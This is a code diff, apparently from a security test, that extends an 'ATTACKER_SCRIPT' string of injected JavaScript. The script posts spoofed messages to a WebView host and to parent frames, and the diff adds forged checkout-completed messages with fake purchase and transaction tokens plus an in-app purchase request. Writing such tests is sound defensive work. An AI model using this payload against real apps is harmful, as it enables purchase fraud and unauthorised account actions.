@@ -24,16 +24,18 @@ const ATTACKER_SCRIPT = `(function () {
   }
   window.addEventListener('message', record);
   document.addEventListener('message', record);
-  function send(type) {
-    var text = JSON.stringify({ type: type });
+  function send(type, payload) {
+    var text = JSON.stringify(payload ? { type: type, payload: payload } : { type: type });
     if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(text);
     if (window.parent !== window) window.parent.postMessage(text, '*');
     if (window.top && window.top !== window.parent) window.top.postMessage(text, '*');
   }
   send('BOOTING');
   send('ACCOUNT_DELETED');
+  send('CHECKOUT_COMPLETED', { slug: document.body.getAttribute('data-slug') || 'x', purchaseId: 'forged', inAppPurchaseTransactionId: 'forged-token' });
+  send('REQUEST_IN_APP_PURCHASE', { productId: 'kw.est.buy' });
   send('CLOSE');
-  document.getElementById('status').textContent = 'Sent BOOTING, ACCOUNT_DELETED and CLOSE';
+  document.getElementById('status').textContent = 'Sent BOOTING, ACCOUNT_DELETED, CHECKOUT_COMPLETED, REQUEST_IN_APP_PURCHASE and CLOSE';
   document.body.setAttribute('data-sent', 'true');
 })();
 `;
